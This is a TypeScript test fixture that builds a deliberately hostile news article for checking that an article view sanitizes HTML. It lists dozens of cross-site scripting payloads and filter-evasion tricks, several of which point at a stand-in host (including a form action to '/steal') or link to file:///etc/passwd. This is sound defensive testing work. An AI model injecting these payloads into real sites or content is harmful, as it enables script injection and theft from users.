/**
 * A news article whose body is hostile markup: the usual cross-site scripting
 * payloads and filter-evasion vectors. The article view must draw its harmless
 * text and run none of it. Every payload that would succeed sets
 * `window.__pwned`, calls `alert`, or asks something of the host
 * "xss.invalid", so a test can tell.
 */

export const HOSTILE_ARTICLE_NAME = 'บทความทดสอบความปลอดภัย · Security test article';

/** The origin no request may ever go to. */
export const HOSTILE_ORIGIN = 'http://xss.invalid';

/** The link texts of the article that must never open anything. */
export const HOSTILE_LINK_TEXTS = ['javascript link', 'mixed case link', 'data link', 'vbscript link', 'intent link', 'file link', 'onclick link'];

/** The one link of the article that opens. */
export const SAFE_LINK = 'https://example.org/safe';

const X = HOSTILE_ORIGIN;

export const HOSTILE_PAYLOADS: string[] = [
  // script elements
  `<script>window.__pwned = 'script'</script>`,
  `<script src="${X}/xss.js"></script>`,
  `<SCRIPT>alert('upper case')</SCRIPT>`,
  `<scr<script>ipt>window.__pwned = 'nested'</script>`,
  `<template><script>window.__pwned = 'template'</script></template>`,
  `<noscript><p title="</noscript><img src=x onerror=window.__pwned='noscript'>"></noscript>`,
  // event handlers
  `<img src=x onerror="window.__pwned = 'onerror'">`,
  // A picture that does load (from the sandbox's own media), carrying a handler.
  `<img src="{{media}}images/news/news-1.png" onload="window.__pwned = 'onload'" alt="hostile picture">`,
  `<body onload="window.__pwned = 'body'">`,
  `<div onmouseover="window.__pwned = 'hover'">hover me</div>`,
  `<details open ontoggle="window.__pwned = 'toggle'"><summary>details</summary>x</details>`,
  `<marquee onstart="window.__pwned = 'marquee'">marquee</marquee>`,
  `<svg onload="window.__pwned = 'svg'"><script>window.__pwned = 'svg script'</script></svg>`,
  `<svg><animate onbegin="window.__pwned = 'animate'" attributeName="x" dur="1s"/></svg>`,
  `<video poster="javascript:window.__pwned='poster'" src=x onerror="window.__pwned = 'video'"></video>`,
  `<audio src=x onerror="window.__pwned = 'audio'"></audio>`,
  `<input type="image" src=x onerror="window.__pwned = 'input'">`,
  `<input autofocus onfocus="window.__pwned = 'focus'">`,
  // script addresses in attributes
  `<img src="javascript:window.__pwned = 'img src'">`,
  `<IMG SRC=JaVaScRiPt:window.__pwned='case'>`,
  `<IMG SRC="jav&#x09;ascript:window.__pwned='tab';">`,
  `<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#49;&#41;>`,
  `<IMG SRC="  &#14;  javascript:alert(1);">`,
  `<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">`,
  `<img dynsrc="${X}/dyn.avi" lowsrc="${X}/low.png" srcset="${X}/set.png 2x">`,
  `<table background="${X}/table.png"><tr><td background="javascript:alert(1)">cell</td></tr></table>`,
  // frames, plugins, forms
  `<iframe src="javascript:window.top.__pwned = 'iframe'"></iframe>`,
  `<iframe srcdoc="<script>parent.__pwned = 'srcdoc'</script>"></iframe>`,
  `<iframe src="${X}/frame.html"></iframe>`,
  `<frameset><frame src="${X}/frame.html"></frameset>`,
  `<object data="${X}/object.swf" type="application/x-shockwave-flash"></object>`,
  `<embed src="${X}/embed.swf">`,
  `<form action="${X}/steal"><input name="q" value="1"><button formaction="javascript:window.__pwned='form'">send</button></form>`,
  `<isindex action="javascript:alert(1)" type="submit">`,
  // style and document-level elements
  `<link rel="stylesheet" href="${X}/xss.css">`,
  `<style>@import '${X}/import.css'; p { background: url("javascript:alert(1)") }</style>`,
  `<meta http-equiv="refresh" content="0;url=javascript:window.__pwned='refresh'">`,
  `<meta http-equiv="Link" content="<${X}/meta.css>; REL=stylesheet">`,
  `<base href="javascript:window.__pwned='base'//">`,
  `<div style="background-image: url(${X}/background.png)">styled box</div>`,
  `<div style="width: expression(window.__pwned='expression');">expression</div>`,
  `<xss style="behavior: url(${X}/xss.htc);">behaviour</xss>`,
  `<div style="-moz-binding: url('${X}/xss.xml#xss')">binding</div>`,
  // links that must never open
  `<p><a href="javascript:window.__pwned='link'">javascript link</a></p>`,
  `<p><a href="JaVaScRiPt:window.__pwned='case link'">mixed case link</a></p>`,
  `<p><a href="java&#x0A;script:window.__pwned='newline link'">newline link</a></p>`,
  `<p><a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cuX19wd25lZD0xPC9zY3JpcHQ+">data link</a></p>`,
  `<p><a href="vbscript:msgbox(1)">vbscript link</a></p>`,
  `<p><a href="intent://scan/#Intent;scheme=zxing;package=com.example;end">intent link</a></p>`,
  `<p><a href="file:///etc/passwd">file link</a></p>`,
  `<p><a href="#" onclick="window.__pwned='onclick'">onclick link</a></p>`,
  `<p>Read on: <a href="${SAFE_LINK}">safe link</a></p>`,
  // parser confusion (last: an unclosed <svg> takes the rest of the article with it)
  `<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned='mxss'"></style></mglyph></table></mtext></math>`,
  `<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">`,
  `<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;alert(1)">entity link</a>`,
];

/** The article: a heading, the payloads, and one harmless link and paragraph at the end. */
export const HOSTILE_ARTICLE_HTML = [
  '<h2>บทความทดสอบ · Test article</h2>',
  '<p>This article carries hostile markup on purpose. Nothing in it may run.</p>',
  ...HOSTILE_PAYLOADS,
  `<p>The end. <a href="${SAFE_LINK}">safe link</a></p>`,
].join('\n');
